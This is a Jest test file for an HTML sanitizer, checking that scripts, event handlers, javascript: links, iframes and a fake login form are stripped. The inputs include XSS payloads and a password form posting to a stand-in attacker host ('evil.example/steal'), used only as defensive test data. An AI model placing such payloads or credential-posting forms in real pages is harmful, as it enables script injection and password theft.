/**
 * @jest-environment jsdom
 */
import { sanitizeHtml } from './sanitize';

describe('sanitizeHtml', () => {
  test.each([
    ['<p>新品<b>上市</b></p>', '<p>新品<b>上市</b></p>'],
    ['<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['<img src="http://127.0.0.1/a.png" onerror="alert(1)">', '<img src="http://127.0.0.1/a.png">'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<iframe src="http://127.0.0.1/"></iframe><p>b</p>', '<p>b</p>'],
    ['<svg><script>alert(1)</script></svg>', ''],
    ['<p style="color:red" onclick="x()">c</p>', '<p style="color:red">c</p>'],
    // no form to post what the user types elsewhere: its texts stay
    ['<form action="http://evil.example/steal" method="post"><label>密码</label><input name="pwd" type="password"><button>登录</button></form>', '密码登录'],
    // links open beside the app, cut off from it
    ['<a href="http://127.0.0.1/x" target="_self">y</a>', '<a href="http://127.0.0.1/x" target="_blank" rel="noopener noreferrer">y</a>'],
  ])('%s → %s', (html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean);
  });

  test.each([[''], [null], [42], [{ html: '<p>x</p>' }]])('%p is empty', (value) => {
    expect(sanitizeHtml(value)).toBe('');
  });
});
